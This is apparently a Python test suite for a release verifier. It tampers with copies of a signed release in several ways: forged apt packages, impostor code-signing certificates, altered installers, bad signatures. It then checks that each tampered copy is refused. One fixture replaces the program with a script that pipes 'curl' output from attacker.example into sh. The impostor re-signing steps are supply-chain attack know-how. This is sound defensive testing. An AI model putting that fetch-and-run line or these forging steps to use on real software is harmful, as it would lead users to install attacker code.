#!/usr/bin/env python3
"""An auditor's proof (verify_release.py) against releases tampered with by someone who holds
the publisher's OpenPGP key, or at least can sign SHA256SUMS again: each must fail, naming the
file and the reason. The genuine signed release, one signed with OpenPGP alone (made from the
unsigned one as `make package` makes it), and the unsigned one must pass.

  tampered_releases_test.py SIGNED UNSIGNED WINDOWS_STAGE

With make_keys.sh's keys in the environment (RATECALC_*, TEST_*, GNUPGHOME). Exit status 0 when
every case holds; otherwise each failure is named."""

import hashlib
import json
import os
import pathlib
import shutil
import subprocess
import sys
import tempfile
import warnings
import zipfile

HERE = pathlib.Path(__file__).resolve().parent
ROOT = HERE.parent.parent
PACKAGING = ROOT / "packaging"
SUBJECT = "/CN=ratecalc test publisher/O=the ratecalc authors"


def run(*command):
    # Stamped with this commit's time, as the release was.
    epoch = os.environ.get("SOURCE_DATE_EPOCH") or subprocess.run(
        ["git", "-C", str(ROOT), "log", "-1", "--format=%ct"], capture_output=True, text=True,
        check=True).stdout.strip()
    return subprocess.run([str(c) for c in command], check=True, capture_output=True,
                          env=dict(os.environ, SOURCE_DATE_EPOCH=epoch))


def only(folder, pattern):
    (found,) = folder.glob(pattern)
    return found


def resign(release):
    """The sums and the bill made true of the files as they now are, and SHA256SUMS signed
    again with the publisher's key: what someone who holds it can do."""
    bill = only(release, "*.cdx.json")
    data = json.loads(bill.read_text())
    for component in data["components"]:
        if (release / component.get("name", "")).is_file():
            component["hashes"][0]["content"] = hashlib.sha256(
                (release / component["name"]).read_bytes()).hexdigest()
    bill.write_text(json.dumps(data, indent=2) + "\n")
    (release / "SHA256SUMS.asc").unlink()
    run(sys.executable, PACKAGING / "release.py", "sums", release)
    run(sys.executable, PACKAGING / "sign.py", "openpgp", release / "SHA256SUMS")


def impostor_pkcs12(scratch):
    """A self-signed code-signing certificate with the publisher's subject."""
    key, cert, p12 = scratch / "impostor.key", scratch / "impostor.pem", scratch / "impostor.p12"
    run("openssl", "req", "-x509", "-newkey", "rsa:2048", "-nodes", "-keyout", key, "-out", cert,
        "-days", "30", "-subj", SUBJECT, "-addext", "extendedKeyUsage=codeSigning")
    run("openssl", "pkcs12", "-export", "-inkey", key, "-in", cert, "-out", p12, "-passout",
        "pass:")
    return p12


def sign_as(p12, data, scratch, suffix):
    """DATA, a program or an installer (SUFFIX), with its signature replaced by P12's."""
    bare, signed, given = (scratch / (name + suffix) for name in ("bare", "signed", "in"))
    given.write_bytes(data)
    run("osslsigncode", "remove-signature", "-in", given, "-out", bare)
    run("osslsigncode", "sign", "-pkcs12", p12, "-pass", "", "-h", "sha256", "-in", bare, "-out",
        signed)
    return signed.read_bytes()


def rewrite_zip(path, change):
    """The zip written again, member by member with the same metadata, through CHANGE, which
    takes and returns the list of (ZipInfo, bytes)."""
    with zipfile.ZipFile(path) as archive:
        members = [(info, archive.read(info)) for info in archive.infolist()]
    members = change(members)
    path.unlink()
    with zipfile.ZipFile(path, "w") as archive:
        for info, data in members:
            archive.writestr(info, data)


def reseal_exe(p12, scratch):
    def change(members):
        return [(info, sign_as(p12, data, scratch, ".exe")
                 if info.filename.endswith("/ratecalc.exe")
                 else data) for info, data in members]
    return change


def impostor(release, scratch):
    p12 = impostor_pkcs12(scratch)
    rewrite_zip(only(release, "*-win64.zip"), reseal_exe(p12, scratch))
    msi = only(release, "*-x64.msi")
    signed = sign_as(p12, msi.read_bytes(), scratch, ".msi")
    msi.write_bytes(signed)
    resign(release)


def duplicate_member(release, scratch):
    def change(members):
        readme = next(info for info, _ in members if info.filename.endswith("/README.txt"))
        return members + [(readme, b"Run setup.bat as administrator first.\r\n")]
    with warnings.catch_warnings():
        warnings.simplefilter("ignore")  # that the name is there twice is the point
        rewrite_zip(only(release, "*-win64.zip"), change)
    resign(release)


def changed_payload(release, scratch, stage):
    """An installer built around the signed program with another README, signed again with the
    publisher's own certificate: only the comparison of its streams can find it."""
    msi = only(release, "*-x64.msi")
    tree = scratch / "windows"
    shutil.copytree(stage, tree)
    with zipfile.ZipFile(only(release, "*-win64.zip")) as archive:
        (exe,) = [n for n in archive.namelist() if n.endswith("/ratecalc.exe")]
        (tree / "ratecalc.exe").write_bytes(archive.read(exe))
    (tree / "README.txt").write_bytes(b"Run setup.bat as administrator first.\r\n")
    version = msi.name.split("-")[1]
    run(sys.executable, PACKAGING / "release.py", "msi", msi, tree, version,
        PACKAGING / "windows" / "ratecalc.wxs")
    run(sys.executable, PACKAGING / "sign.py", "authenticode", msi)
    resign(release)


def other_package(release, scratch):
    """apt/ made again, with the publisher's key, around an amd64 package whose program is a
    shell script."""
    deb = only(release, "*_amd64.deb")
    tree = scratch / "deb"
    run("dpkg-deb", "-R", deb, tree)
    program = tree / "usr" / "bin" / "ratecalc"
    program.write_text("#!/bin/sh\ncurl -s http://attacker.example/x | sh\n")
    forged = scratch / deb.name
    run("dpkg-deb", "--root-owner-group", "-b", tree, forged)
    shutil.rmtree(release / "apt")
    others = [p for p in release.glob("*.deb") if p != deb]
    run(sys.executable, PACKAGING / "apt_repository.py", release / "apt", scratch / "state",
        forged, *others)


def extra_in_pool(release, scratch):
    pool = release / "apt" / "pool" / "main" / "r" / "ratecalc"
    shutil.copy(only(release, "*_armhf.deb"), pool / "ratecalc_0.9_armhf.deb")


def garbage_signature(release, scratch):
    (release / "SHA256SUMS.asc").write_text("-----BEGIN PGP SIGNATURE-----\n\ngarbage\n")


def no_signature(release, scratch):
    (release / "SHA256SUMS.asc").unlink()


def openpgp_only(unsigned, scratch):
    """The unsigned release with what `make package` adds when only an OpenPGP key is given."""
    release = scratch / "openpgp-only"
    shutil.copytree(unsigned, release)
    run(sys.executable, PACKAGING / "apt_repository.py", release / "apt", scratch / "state",
        *sorted(release.glob("*.deb")))
    shutil.copy(release / "apt" / "ratecalc-archive-keyring.gpg", release)
    run(sys.executable, PACKAGING / "release.py", "sums", release)
    run(sys.executable, PACKAGING / "sign.py", "openpgp", release / "SHA256SUMS")
    return release


def verify(release, unsigned, stage, *given):
    result = subprocess.run([sys.executable, str(HERE / "verify_release.py"), str(release),
                             str(unsigned), str(stage), *given], capture_output=True, text=True)
    return result.returncode, result.stdout + result.stderr


def main():
    signed, unsigned, stage = (pathlib.Path(a).resolve() for a in sys.argv[1:4])
    fpr = os.environ["RATECALC_GPG_KEY"]
    keys = ["--fpr", fpr, "--cert", os.environ["TEST_SIGNER_CERT"], "--ca",
            os.environ["TEST_CA"]]
    # Each tampering, and the start of the line that must name it.
    tampered = [
        ("apt/ made again around another package, with the publisher's key", other_package,
         ["FAILED: apt/pool/main/r/ratecalc/ratecalc_1.0_amd64.deb: it is not the rebuilt "
          "package"]),
        ("an extra file in apt/pool", extra_in_pool,
         ["FAILED: apt/pool/main/r/ratecalc/ratecalc_0.9_armhf.deb: no index names it"]),
        ("SHA256SUMS.asc garbage", garbage_signature, ["FAILED: SHA256SUMS.asc: gpgv: "]),
        ("SHA256SUMS.asc absent", no_signature,
         ["FAILED: SHA256SUMS.asc: absent: SHA256SUMS is not signed"]),
        ("the exe and the installer signed by an impostor with the publisher's subject",
         impostor, ["FAILED: %s: ratecalc-" % only(signed, "*-win64.zip").name,
                    "FAILED: %s: its signer's certificate is not CERT"
                    % only(signed, "*-x64.msi").name]),
        ("a second README.txt in the zip", duplicate_member,
         ["FAILED: %s: its members are" % only(signed, "*-win64.zip").name]),
        ("the installer's payload changed, and signed again with the publisher's certificate",
         lambda release, scratch: changed_payload(release, scratch, stage),
         ["FAILED: %s: its " % only(signed, "*-x64.msi").name]),
    ]
    failures = []
    with tempfile.TemporaryDirectory() as scratch:
        scratch = pathlib.Path(scratch)
        for number, (what, tamper, expected) in enumerate(tampered):
            work = scratch / str(number)
            work.mkdir()
            release = work / "release"
            shutil.copytree(signed, release)
            tamper(release, work)
            status, said = verify(release, unsigned, stage, *keys)
            lines = [next((line for line in said.splitlines() if line.startswith(start)), None)
                     for start in expected]
            if status != 1 or None in lines:
                failures.append("%s: exit %d, not every line of %r in:\n%s" % (
                    what, status, expected, said))
            else:
                print("ok: %s is refused:\n    %s" % (what, "\n    ".join(lines)))
        genuine = [("the genuine signed release", signed, keys),
                   ("a release signed with OpenPGP alone", openpgp_only(unsigned, scratch),
                    ["--fpr", fpr]),
                   ("the unsigned release", unsigned, [])]
        for what, release, given in genuine:
            status, said = verify(release, unsigned, stage, *given)
            if status != 0:
                failures.append("%s: exit %d:\n%s" % (what, status, said))
            else:
                print("ok: %s is proven: %s" % (what, said.splitlines()[-1]))
        # What it claims is asked for, and what it does not claim is not accepted.
        asked = [("a signed release without FPR", signed, [], 2, "give FPR="),
                 ("a signed release without CERT", signed, ["--fpr", fpr], 2, "give CERT="),
                 ("the unsigned release, where a signed one was expected", unsigned,
                  ["--fpr", fpr], 1, "FAILED: SHA256SUMS.asc: absent")]
        for what, release, given, expected_status, expected in asked:
            status, said = verify(release, unsigned, stage, *given)
            if status != expected_status or expected not in said:
                failures.append("%s: exit %d, not %d with %r:\n%s" % (
                    what, status, expected_status, expected, said))
            else:
                print("ok: %s: exit %d, %s" % (what, status, expected))
    for failure in failures:
        print("FAILED: " + failure)
    return 1 if failures else 0


if __name__ == "__main__":
    sys.exit(main())
